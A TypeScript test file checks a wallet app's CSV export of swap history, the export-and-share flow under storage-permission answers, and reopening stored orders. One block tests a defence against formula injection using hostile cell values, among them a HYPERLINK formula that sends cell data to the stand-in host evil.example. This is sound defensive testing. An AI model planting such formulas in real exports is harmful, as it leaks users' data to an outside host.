/*
 * Checks how stored swap orders become a CSV report, how that report is written and shared, and
 * how an order is reopened from the history list. Orders come from `order()`, which builds a full
 * row that each test bends with a few fields. Where quoting matters, the text goes through
 * Python's parser instead of one written here, so `python3` has to be installed. The export tests
 * write real files into a temporary directory made anew for each test, with scripted device and
 * permission answers. The history state tests use a controller whose services record the addresses
 * read and the routes pushed.
 */
import { execFileSync } from 'node:child_process';
import { mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { RecordingLogger } from '../../platform/logger';
import {
  NodeApplicationDirectories,
  ScriptedDeviceInfo,
  ScriptedRuntimePermissions,
} from '../../platform/node/node_export_ports';
import { NodeFileSystem } from '../../platform/node/node_file_system';
import type { FileSystem } from '../../platform/file_system';
import type { PermissionStatus } from '../../platform/runtime_permissions';
import { SwapTransactionHistoryModel } from '../database/swap_transaction_history_model';
import { GetTransactionStatus, GetTransactionStatusWithWalletAddress } from '../model/swap_route_records';
import {
  requestStoragePermission,
  SwapHistoryController,
  swapHistoryCsv,
  viewRoute,
  type ReportExportServices,
  type SwapHistoryServices,
} from './swap_exchange_transaction_history_controller';

function order(fields: Record<string, unknown> = {}): SwapTransactionHistoryModel {
  // The given fields are spread last, so they win over the defaults. The date is built from local
  // parts with month 2, which is March, so it gives 07 Mar 2024 in whichever time zone the tests
  // run.
  return SwapTransactionHistoryModel.fromRow({
    wallet_address: 'Vwallet',
    exchange: 'changelly',
    txn_id: 'order-1',
    txn_status: 'finished',
    swap_type: 'normal',
    currency_from: 'btc',
    currency_to: 'vrn',
    amount_from: 0.5,
    amount_to: 2,
    payout_address: 'P',
    created_at: new Date(2024, 2, 7, 12, 30).getTime(),
    ...fields,
  });
}

/** Reads a report the way a spreadsheet tool would: Python's csv module, rows as JSON. */
function readWithPython(text: string): string[][] {
  // Bytes are decoded as UTF-8 explicitly, so the machine's locale plays no part. The empty
  // `newline` setting keeps a CR or LF inside a quoted field as it was written, which the line
  // break cases depend on.
  const script =
    'import csv,io,json,sys\nprint(json.dumps(list(csv.reader(io.StringIO(sys.stdin.buffer.read().decode("utf-8"), newline="")))))';
  // Waits for the process and throws when Python is absent or exits with an error, so a broken run
  // fails the test instead of giving empty rows.
  return JSON.parse(execFileSync('python3', ['-c', script], { input: Buffer.from(text, 'utf8') }).toString());
}

/**
 * The order matters: tests pick columns by position, with 1 for the status, 3 and 5 for the
 * amounts, 4 for the rate and 7 for the receiver.
 */
const header = [
  'Date',
  'Status',
  'Exchange_Currency',
  'Exchange_Amount_From',
  'Exchange_Rate',
  'Received_Amount',
  'Swap_Type',
  'Receiver_Address',
];

describe('the swap history report', () => {
  it('writes a finished order as the report row it stands for', () => {
    // The order has no stored rate, so the expected one comes from the amounts: 2 / 0.5 = 4,
    // written as 4.0000. The amount sent has eight decimals, the rate and the amount received have
    // four.
    const text = swapHistoryCsv([order()], 'en');
    expect(text).toBe(
      `${header.join(',')}\r\n07 Mar 2024,finished,BTC -> VRN,0.50000000,4.0000,2.0000,Normal,P`,
    );
  });

  it('keeps a waiting order’s amount to, the raw status word and a stored rate', () => {
    // The amounts alone would give 3.25 / 0.5 = 6.5. Expecting 6.1000 shows that the rate in
    // `raw_response` goes before the computed one.
    const [, row] = swapHistoryCsv(
      [order({ txn_status: 'waiting', amount_to: 3.25, raw_response: '{"rate":"6.1"}', swap_type: 'fixed' })],
      'en',
    ).split('\r\n');
    expect(row.split(',')).toEqual([
      '07 Mar 2024',
      'waiting',
      'BTC -> VRN',
      '0.50000000',
      '6.1000',
      '3.2500',
      'Fixed',
      'P',
    ]);
  });

  it('shows missing amounts as 0.0 and an order without a payout address with an empty receiver', () => {
    const [, row] = swapHistoryCsv(
      [order({ amount_from: null, amount_to: null, payout_address: null, swap_type: '' })],
      'en',
    ).split('\r\n');
    // The row ends in two commas because both the swap type and the receiver are empty; the
    // columns are still there. The rate is 0.0 as well, since there are no amounts to work it out
    // from.
    expect(row).toBe('07 Mar 2024,finished,BTC -> VRN,0.0,0.0,0.0,,');
  });

  it('writes German month words in Date only', () => {
    const text = swapHistoryCsv([order({ created_at: new Date(2024, 2, 7).getTime() })], 'de');
    const [head, row] = text.split('\r\n');
    expect(head).toBe(header.join(','));
    // The status stays in English, so the language reaches only the month word, and the header
    // check above shows the same for the column names.
    expect(row.startsWith('07 März 2024,finished,BTC -> VRN,')).toBe(true);
  });

  it('three orders give four rows, three row ends and no end after the last; UTF-8 without a BOM', () => {
    const text = swapHistoryCsv(
      [order({ txn_id: 'a' }), order({ txn_id: 'b' }), order({ txn_id: 'c' })],
      'en',
    );
    // One header and three orders make four rows. CR LF stands between rows and not after the
    // last, so there are three of them and the text ends with the receiver 'P'.
    expect(text.split('\r\n')).toHaveLength(4);
    expect(text.match(/\r\n/g)).toHaveLength(3);
    expect(text.endsWith('P')).toBe(true);
    // A byte order mark would become part of the first column name for a reader that does not
    // strip it.
    expect(text.charCodeAt(0)).not.toBe(0xfeff);
  });

  // Each case gives the address and the exact characters expected in the file. Commas, double
  // quotes, CR and LF cause quoting, and an inner quote is doubled; a leading blank or a non-ASCII
  // letter does not.
  it.each([
    ['a comma', 'P,1', '"P,1"'],
    ['a double quote', 'P"1', '"P""1"'],
    ['a lone CR', 'P\r1', '"P\r1"'],
    ['a lone LF', 'P\n1', '"P\n1"'],
    ['CR LF', 'P\r\n1', '"P\r\n1"'],
    ['a leading blank', ' P1', ' P1'],
    ['non-ASCII letters', 'Pä€', 'Pä€'],
  ])('a field holding %s is quoted only when it must be and reads back whole', (_what, address, written) => {
    // Holds a comma and double quotes, so each case also tests a quoted field in the middle of a
    // row, not just in the last column.
    const status = 'on hold, "kyc"';
    // The plain second order puts a row end after the tested address, which the first check below
    // looks for. It also shows that the parser is back in step on the next row.
    const text = swapHistoryCsv([order({ payout_address: address, txn_status: status }), order()], 'en');
    expect(text).toContain(`,${written}\r\n`);
    expect(text).toContain(',"on hold, ""kyc""",');
    const rows = readWithPython(text);
    // The header and two orders. A line break inside a quoted address must not add a fourth row.
    expect(rows).toHaveLength(3);
    for (const row of rows) expect(row).toHaveLength(8);
    expect(rows[0]).toEqual(header);
    expect(rows[1][1]).toBe(status);
    expect(rows[1][7]).toBe(address);
    expect(rows[2][7]).toBe('P');
  });
});

describe('the swap report against formulas from outside', () => {
  // Starts with an equals sign and also holds a comma and double quotes, so it needs the leading
  // apostrophe and CSV quoting at once.
  const hyperlink = '=HYPERLINK("http://evil.example/?x="&A1,"Click")';

  // The last column is the text after parsing, with CSV quoting already removed. Only the start of
  // the value counts, so 'a=b' stays as it is. A leading minus is guarded in '-2+3' but not in
  // '-0.5', which is a plain number.
  it.each([
    ['a formula', hyperlink, `'${hyperlink}`],
    ['a plus', '+1+2', "'+1+2"],
    ['a minus', '-2+3', "'-2+3"],
    ['an at sign', '@SUM(A1)', "'@SUM(A1)"],
    ['a tab', '\tcmd', "'\tcmd"],
    ['a carriage return', '\rcmd', "'\rcmd"],
    ['a plain negative number', '-0.5', '-0.5'],
    ['a plain text', 'finished', 'finished'],
    ['a formula sign later on', 'a=b', 'a=b'],
  ])('a status with %s reads back as a text a spreadsheet shows, not runs', (_what, status, read) => {
    // The same text goes into the status and the receiver, so one case covers both columns.
    const text = swapHistoryCsv([order({ txn_status: status, payout_address: status })], 'en');
    const rows = readWithPython(text);
    expect(rows).toHaveLength(2);
    expect(rows[1]).toHaveLength(8);
    expect(rows[1][1]).toBe(read);
    expect(rows[1][7]).toBe(read);
  });

  it('guards the coin pair and the swap type too, and leaves our own dates and amounts alone', () => {
    // The pair is put in upper case and joined before the result is compared, so '=cmd' is
    // expected as one guarded field, '=CMD -> VRN with an apostrophe in front.
    const text = swapHistoryCsv(
      [order({ currency_from: '=cmd', swap_type: '@fixed', amount_from: 0.5 })],
      'en',
    );
    const [, row] = readWithPython(text);
    expect(row).toEqual([
      '07 Mar 2024',
      'finished',
      "'=CMD -> VRN",
      '0.50000000',
      '4.0000',
      '2.0000',
      "'@fixed",
      'P',
    ]);
  });
});

describe('the swap report against amounts past what a double holds', () => {
  // A double ends near 1.8e308, so turning 1e400 into a number gives Infinity. The text has to
  // survive instead. The minus sign of -1e400 belongs to a plain number and gets no apostrophe,
  // while the leading tab does get one.
  it.each([
    ['1e400', '1e400'],
    ['-1e400', '-1e400'],
    ['\t1e400', "'\t1e400"],
  ])('an amount the service sent as %j is written as that text, guarded', (sent, written) => {
    const text = swapHistoryCsv([order({ amount_from: sent, amount_to: sent })], 'en');
    expect(text).not.toContain('Infinity');
    const [, row] = readWithPython(text);
    expect(row).toHaveLength(8);
    expect([row[3], row[5]]).toEqual([written, written]);
  });

  it('writes a rate the service stated as 1e400 as its text, and -1e400 too', () => {
    // Here the rate comes from `raw_response` as a string, a different path from the amounts
    // above, while the amounts keep their ordinary defaults.
    const rows = readWithPython(
      swapHistoryCsv(
        [
          order({ raw_response: JSON.stringify({ rate: '1e400' }) }),
          order({ raw_response: JSON.stringify({ rate: '-1e400' }) }),
        ],
        'en',
      ),
    );
    expect(rows.slice(1).map((row) => row[4])).toEqual(['1e400', '-1e400']);
  });
});

describe('reopening a stored order', () => {
  // Orders still under way are opened with the record that carries the wallet address in its name;
  // finished, failed, overdue and expired ones get `GetTransactionStatus`.
  it.each([
    ['waiting', '/swapTransactionPaymentDetails', GetTransactionStatusWithWalletAddress],
    ['new', '/swapTransactionPaymentDetails', GetTransactionStatusWithWalletAddress],
    ['confirming', '/swapTransactionExchanging', GetTransactionStatusWithWalletAddress],
    ['exchanging', '/swapTransactionExchanging', GetTransactionStatusWithWalletAddress],
    ['sending', '/swapTransactionExchanging', GetTransactionStatusWithWalletAddress],
    ['finished', '/swapTransactionCompleted', GetTransactionStatus],
    ['failed', '/swapTransactionUnPaid', GetTransactionStatus],
    ['overdue', '/swapTransactionUnPaid', GetTransactionStatus],
    ['expired', '/swapTransactionUnPaid', GetTransactionStatus],
  ])('%s opens %s', (status, route, record) => {
    const stored = order({ txn_status: status, exchange: 'quickex' });
    // 'Vlisted' differs from the 'Vwallet' stored in the order, so the address check below proves
    // that the caller's address is handed on and not the row's own.
    const target = viewRoute(stored, 'Vlisted');
    expect(target?.name).toBe(route);
    expect(target?.argument).toBeInstanceOf(record);
    const argument = target?.argument as GetTransactionStatus;
    // `toBe` asks for the very same order object, not an equal copy.
    expect(argument.orderRecord).toBe(stored);
    expect(argument.walletAddress).toBe('Vlisted');
    expect(argument.exchange).toBe('quickex');
    // Checked only for this record type; the cast above exists just to read the fields that both
    // records share.
    if (argument instanceof GetTransactionStatus) expect(argument.status).toBe(status);
  });

  // Status words are matched exactly, including case, so 'Waiting' opens nothing although
  // 'waiting' does. An unknown or empty word gives null instead of a default page.
  it.each(['refunded', 'Waiting', 'FINISHED', 'on_hold', ''])('%j opens nothing', (status) => {
    expect(viewRoute(order({ txn_status: status }), 'V')).toBeNull();
  });
});

describe('the export flow', () => {
  let root: string;
  let fs: NodeFileSystem;
  beforeEach(() => {
    // The directory is the root of the file system under test, so a path such as '/downloads/...'
    // lies inside it and `afterEach` can remove everything at once.
    root = mkdtempSync(join(tmpdir(), 'vw-swap-report-'));
    fs = new NodeFileSystem(root);
  });
  afterEach(() => rmSync(root, { recursive: true, force: true }));

  // A null `status` stands for an answer without the storage permission. `options.fs` replaces
  // only the file system the report is written through; the directories still come from the real
  // one.
  function ports(
    sdkLevel: number,
    status: PermissionStatus | null,
    options: { fs?: FileSystem; noDirectory?: boolean } = {},
  ) {
    const shared: { name: string; type: string; text: string }[] = [];
    const permissions = new ScriptedRuntimePermissions(status);
    const logger = new RecordingLogger();
    const services: ReportExportServices = {
      deviceInfo: new ScriptedDeviceInfo(sdkLevel),
      runtimePermissions: permissions,
      applicationDirectories: new NodeApplicationDirectories(options.noDirectory ? null : fs),
      fs: options.fs ?? fs,
      shareSheet: {
        // The bytes are decoded when they are shared, so a later export cannot change an earlier
        // entry.
        shareFile: async (file) =>
          void shared.push({ name: file.name, type: file.type, text: new TextDecoder().decode(file.bytes) }),
      },
      logger,
    };
    return { services, shared, permissions, logger };
  }

  const reportPath = '/downloads/Vornal_wallet_swap_transaction_report.csv';
  // Looks at the real directory through `fs` and gives null when no report exists, which lets a
  // test tell "not written" from an empty file.
  const written = async () =>
    (await fs.exists(reportPath)) ? new TextDecoder().decode(await fs.readFile(reportPath)) : null;
  // The name is passed without an extension, while `reportPath` has one: the code under test adds
  // '.csv'.
  const run = (services: ReportExportServices, orders = [order()]) =>
    requestStoragePermission(services, orders, 'en', 'Vornal_wallet_swap_transaction_report');

  it('on SDK 33 asks nothing, writes the report and shares that file as CSV', async () => {
    // The scripted answer is 'denied' on purpose. The export can succeed only if SDK 33 skips the
    // permission question altogether.
    const { services, shared, permissions, logger } = ports(33, 'denied');
    await run(services);
    expect(permissions.requests).toEqual([]);
    const text = await written();
    expect(text).toBe(swapHistoryCsv([order()], 'en'));
    expect(shared).toEqual([{ name: 'Vornal_wallet_swap_transaction_report.csv', type: 'text/csv', text }]);
    expect(logger.lines).toContain('Permission granted');
  });

  it('on SDK 30 asks for the storage permission and writes when it is granted', async () => {
    const { services, shared, permissions } = ports(30, 'granted');
    await run(services);
    // One request naming one permission: the outer list holds the calls, the inner one what each
    // call asked for.
    expect(permissions.requests).toEqual([['storage']]);
    expect(await written()).not.toBeNull();
    expect(shared).toHaveLength(1);
  });

  it.each([
    ['denied', 'denied' as const],
    ['an answer that leaves the permission out', null],
  ])('%s prints "Permission denied" and writes nothing', async (_what, status) => {
    const { services, shared, permissions, logger } = ports(30, status);
    await run(services);
    // Compares the whole log, so the denial line must be the only one.
    expect(logger.lines).toEqual(['Permission denied']);
    expect(await written()).toBeNull();
    expect(shared).toEqual([]);
    expect(permissions.settingsOpened).toBe(0);
  });

  it('permanently denied opens the app settings and writes nothing', async () => {
    const { services, shared, permissions } = ports(30, 'permanentlyDenied');
    await run(services);
    expect(permissions.settingsOpened).toBe(1);
    expect(await written()).toBeNull();
    expect(shared).toEqual([]);
  });

  // These answers are neither granted nor denied, so the test expects no log line, no settings
  // page, no file and no sharing.
  it.each(['restricted', 'limited'] as const)('%s does nothing', async (status) => {
    const { services, shared, permissions, logger } = ports(29, status);
    await run(services);
    expect(logger.lines).toEqual([]);
    expect(permissions.settingsOpened).toBe(0);
    expect(await written()).toBeNull();
    expect(shared).toEqual([]);
  });

  it('a failing write shares nothing and prints the error', async () => {
    // The new object inherits everything from the real file system and overrides only `writeFile`,
    // so directories and reads still work and `fs` itself is unchanged.
    const failing: FileSystem = Object.create(fs) as FileSystem;
    failing.writeFile = async () => {
      throw new Error('disk full');
    };
    const { services, shared, logger } = ports(33, 'granted', { fs: failing });
    await run(services);
    expect(shared).toEqual([]);
    expect(logger.lines.some((line) => line.includes('disk full'))).toBe(true);
  });

  it('without a downloads directory prints the error and writes and shares nothing', async () => {
    const { services, shared, logger } = ports(33, 'granted', { noDirectory: true });
    await run(services);
    expect(shared).toEqual([]);
    expect(await written()).toBeNull();
    // Only the last line is compared, because other lines may be logged before the directory is
    // looked up.
    expect(logger.lines.at(-1)).toMatch(/no downloads directory/);
  });

  it('a second export replaces the file of the first', async () => {
    const { services, shared } = ports(33, 'granted');
    // The first report is longer than the second. If the old file were not cut, its leftover rows
    // would break the equality check below.
    await run(services, [order({ txn_id: 'a' }), order({ txn_id: 'b' }), order({ txn_id: 'c' })]);
    await run(services, [order({ payout_address: 'Q' })]);
    const text = await written();
    expect(text).toBe(swapHistoryCsv([order({ payout_address: 'Q' })], 'en'));
    // The first shared text has a row ending in 'P' followed by another row, which the one-order
    // second report cannot have, so each export shared its own content.
    expect(shared.map((entry) => entry.text)).toEqual([expect.stringContaining(',P\r\n'), text]);
  });
});

describe('the history state', () => {
  // Only the services that the history state uses are supplied, hence the cast through `unknown`.
  // `walletAddress` is a function, so a test can change the current address between two calls.
  function controllerWith(
    read: (address: string) => Promise<SwapTransactionHistoryModel[]>,
    argument = '',
    walletAddress = () => 'Vcurrent',
  ) {
    const reads: string[] = [];
    const logger = new RecordingLogger();
    const pushed: [string, unknown][] = [];
    const services = {
      logger,
      navigator: {
        pushAndRemoveUntil: async (name: string, argumentOf: unknown) => void pushed.push([name, argumentOf]),
        isFirst: () => false,
      },
      swapTxnHistory: {
        getOrderHistoryModels: (address: string) => {
          // Noted before the read starts, so an address is recorded even when the read fails or
          // never ends.
          reads.push(address);
          return read(address);
        },
      },
      walletAddress,
    } as unknown as SwapHistoryServices;
    return { controller: new SwapHistoryController(argument, services), reads, logger, pushed };
  }

  it('reads the argument’s address, else the current subaddress’s', async () => {
    const given = controllerWith(async () => [order()], 'Vgiven');
    await given.controller.loadTransactions();
    expect(given.reads).toEqual(['Vgiven']);
    expect(given.controller.isLoading).toBe(false);
    expect(given.controller.transactionList).toHaveLength(1);
    // The argument is left at its default, the empty string, which makes the controller ask
    // `walletAddress()` instead.
    const empty = controllerWith(async () => []);
    await empty.controller.loadTransactions();
    expect(empty.reads).toEqual(['Vcurrent']);
  });

  it('a failed read ends the loading, marks the failure and prints the error', async () => {
    const { controller, logger } = controllerWith(async () => {
      throw new Error('database is locked');
    });
    await controller.loadTransactions();
    // Loading has to end on failure too, or the screen would keep waiting; `loadFailed` then tells
    // a failed read from an empty history.
    expect(controller.isLoading).toBe(false);
    expect(controller.loadFailed).toBe(true);
    expect(logger.lines.join('\n')).toContain('database is locked');
  });

  it('a read that ends after the screen closed changes nothing', async () => {
    let finish: (orders: SwapTransactionHistoryModel[]) => void = () => undefined;
    // The promise stays open until the test calls `finish`. That works only because
    // `loadTransactions` calls the read before it first waits; otherwise `finish` would still be
    // the empty function and the test would hang.
    const { controller } = controllerWith(() => new Promise((resolve) => (finish = resolve)));
    const loading = controller.loadTransactions();
    controller.dispose();
    finish([order()]);
    await loading;
    // Still true because the late result is dropped as a whole after `dispose()`: neither the list
    // nor the loading flag is touched.
    expect(controller.isLoading).toBe(true);
    expect(controller.transactionList).toEqual([]);
  });

  it('View hands on the address the list was read for, not the one current at the tap', async () => {
    let current = 'Vcurrent';
    const { controller, pushed } = controllerWith(
      async () => [order()],
      '',
      () => current,
    );
    await controller.loadTransactions();
    // Changed after the list was read and before the tap. If `view` asked for the address again,
    // the pushed record would hold 'Vother'.
    current = 'Vother';
    controller.view(controller.transactionList[0]);
    expect(pushed).toHaveLength(1);
    expect(pushed[0][0]).toBe('/swapTransactionCompleted');
    expect((pushed[0][1] as GetTransactionStatus).walletAddress).toBe('Vcurrent');
  });
});
